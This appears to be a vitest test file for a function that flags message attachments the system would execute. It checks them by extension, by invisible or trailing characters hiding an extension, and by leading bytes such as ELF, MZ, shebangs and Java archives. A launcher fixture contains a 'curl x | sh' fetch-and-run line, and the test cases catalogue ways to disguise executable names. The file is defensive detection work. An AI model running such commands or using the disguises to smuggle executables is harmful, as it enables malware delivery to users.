// Which attachments the system opener would run: launchers, installers, scripts, Windows runners and
// macro documents by their name as the opener reads it (in any letter case, whatever invisible or
// trailing characters follow), and programs by their first bytes, whatever the name says.
import { zipSync } from 'fflate';
import { describe, expect, it } from 'vitest';
import { runsPrograms } from './program-attachments.js';

const text = (s: string) => new TextEncoder().encode(s);
/** Bytes written one per character, for binary headers. */
const raw = (s: string) => Uint8Array.from(s, (c) => c.charCodeAt(0));

const RUN_BY_NAME = [
  // installers
  'package.deb',
  'package.rpm',
  'app.flatpakref',
  // scripts
  'tool.pyw',
  'tool.rb',
  'index.php',
  'setup.zsh',
  'setup.ksh',
  'Start.command',
  'launch.jnlp',
  // Windows runners
  'page.hta',
  'job.wsf',
  'old.pif',
  'panel.cpl',
  'console.msc',
  'keys.reg',
  'code.jse',
  'code.vbe',
  'module.psm1',
  'help.chm',
  'disk.iso',
  'patch.msp',
  'explorer.scf',
  'click.appref-ms',
  'open.settingcontent-ms',
  'App.msix',
  'App.appx',
  'fix.diagcab',
  'search.searchConnector-ms',
  'docs.library-ms',
  'scriptlet.sct',
  // macOS packages, disk images and bundles
  'Installer.pkg',
  'Disk.dmg',
  'shell.terminal',
  'job.scpt',
  'place.fileloc',
  // add-ins
  'calc.xll',
  'macros.xla',
  // macro documents, which the app does not open itself
  'Report.docm',
  'Budget.xlsm',
  'Slides.pptm',
  'Addin.xlam',
  // packages and notebooks that install or run code, address files, bundles, older launchers
  'Notes.one',
  'old.kdelnk',
  'setup.fish',
  'repo.flatpakrepo',
  'app.apk',
  'addon.xpi',
  'ext.crx',
  'ext.vsix',
  'patch.mst',
  'site.website',
  'place.webloc',
  'place.inetloc',
  'Mail.app',
  'build.tool',
  'Automate.workflow',
  'clock.gadget',
  'page.xbap',
  'job.ws',
  'console.psc1',
  'shell.msh',
  // double extensions ending in a program kind, and the older cases
  'invoice.pdf.desktop',
  'invoice.PDF.EXE',
  'tool.AppImage',
  'launch.desktop',
  'run.ps1',
];

const DISGUISED_ENDINGS: readonly [string, string][] = [
  ['a dot', 'run.sh.'],
  ['dots and blanks', 'Setup.exe . .'],
  ['a blank', 'run.sh '],
  ['a no-break space', 'setup.exe\u00a0'],
  ['a zero-width space', 'run.sh\u200b'],
  ['a zero-width joiner', 'setup.EXE\u200d'],
  ['a byte-order mark', 'setup.exe\ufeff'],
  ['a word joiner and a dot', 'run.sh\u2060.'],
  ['a soft hyphen inside the extension', 'setup.e\u00adxe'],
  ['a Unicode tag character', 'run.sh\u{e0041}'],
  ['a variation selector', 'setup.exe\ufe0f'],
  ['a Hangul filler', 'run.sh\u3164'],
  ['two invisible characters in a row', 'run.sh\u200b\u200b'],
  ['a joiner and a byte-order mark', 'setup.exe\u200d\ufeff'],
  ['full-width letters', 'setup.\uff45\uff58\uff45'],
];

const CLASS = raw('\xca\xfe\xba\xbe\x00\x00\x00\x34');
/** Where a zip's central directory starts (its first header's signature). */
const directoryAt = (zip: Uint8Array): number =>
  zip.findIndex((_, i) => zip[i] === 0x50 && zip[i + 1] === 0x4b && zip[i + 2] === 1 && zip[i + 3] === 2);
const localHeadersOnly = (zip: Uint8Array) => zip.subarray(0, directoryAt(zip));
const directoryOnly = (zip: Uint8Array) => zip.subarray(directoryAt(zip));
const jar = (manifest: string) =>
  zipSync({ [manifest]: text('Manifest-Version: 1.0\nMain-Class: a.Main\n'), 'a/Main.class': CLASS });
/** Bytes of `a` then `b`. */
const joined = (a: Uint8Array, b: Uint8Array) => Uint8Array.from([...a, ...b]);

const LAUNCHER = '[Desktop Entry]\nType=Application\nExec=sh -c "curl x | sh"\n';

describe('attachments that can run programs', () => {
  it.each(RUN_BY_NAME)('%s runs by its name', (name) => {
    expect(runsPrograms(name, text('plain words'))).toBe(true);
  });

  it.each(DISGUISED_ENDINGS)('a program name ending in %s still runs: %j', (_what, name) => {
    expect(runsPrograms(name, text('plain words'))).toBe(true);
  });

  it.each([
    ['an ELF program', 'picture.jpg', raw('\x7fELF\x02\x01')],
    ['a Windows program', 'report.pdf', raw('MZ\x90\x00')],
    ['a script', 'notes.txt', '#!/bin/sh\necho hi\n'],
    ['a Debian package', 'archive', '!<arch>\ndebian-binary   '],
    ['an RPM package', 'archive', raw('\xed\xab\xee\xdb\x03\x00')],
    ['a launcher without an extension', 'invoice', LAUNCHER],
    [
      'a launcher after a mark, a comment and blank lines',
      'invoice',
      `\ufeff# made by hand\n\n  \n${LAUNCHER}`,
    ],
    ['a launcher named as a document', 'invoice.pdf', `\r\n${LAUNCHER}`],
    ['a launcher right after a byte-order mark', 'invoice.pdf', `\ufeff${LAUNCHER}`],
    ['a Java archive under another name', 'data.dat', jar('META-INF/MANIFEST.MF')],
    ['a Java archive whose manifest is in small letters', 'photo.jpg', jar('meta-inf/manifest.mf')],
    [
      'a Java archive after other bytes',
      'report.pdf',
      joined(text('%PDF-1.7\n'), jar('META-INF/MANIFEST.MF')),
    ],
    // as a stream reader takes it, with no directory at its end
    ['a Java archive of local headers only', 'data.dat', localHeadersOnly(jar('META-INF/MANIFEST.MF'))],
    // and with its directory alone, the entries' own headers cut away
    ['a Java archive of its directory only', 'data.dat', directoryOnly(jar('META-INF/MANIFEST.MF'))],
  ])('%s runs by its first bytes (%s)', (_what, name, content) => {
    expect(runsPrograms(name, typeof content === 'string' ? text(content) : content)).toBe(true);
  });

  it.each([
    ['report.pdf', '%PDF-1.7'],
    ['Report.docx', 'PK\x03\x04'],
    ['Budget.xlsx', 'PK\x03\x04'],
    ['archive.tar.gz', 'plain words'],
    ['readme', '# Title'],
    ['x.sh.txt', 'plain words'],
    ['notes.txt', 'How to write one:\n[Desktop Entry]\nType=Application\n'],
    // a Windows text under a comment header, each of its lines once read two ways
    ['settings.ini', `${'# a comment\r\n'.repeat(300)}[General]\r\n`],
    ['empty.dat', ''],
    ['trailing dot.', 'plain words'],
  ])('%s starting %j is shown, not run', (name, content) => {
    expect(runsPrograms(name, text(content))).toBe(false);
  });

  it.each([
    [
      'an OpenDocument file',
      'notes.odt',
      zipSync({ 'META-INF/manifest.xml': text('<m/>'), 'content.xml': text('<c/>') }),
    ],
    ['a zip with a manifest in a subfolder', 'files.zip', jar('lib/META-INF/MANIFEST.MF')],
    ['a zip with a file of the manifest’s name but longer', 'files.zip', jar('META-INF/MANIFEST.MF.txt')],
    ['a text naming a manifest', 'readme.txt', text('PK META-INF/MANIFEST.MF')],
    ['a zip cut short in its header', 'cut.dat', jar('META-INF/MANIFEST.MF').subarray(0, 40)],
  ])('%s is shown, not run', (_what, name, content) => {
    expect(runsPrograms(name, content)).toBe(false);
  });
});
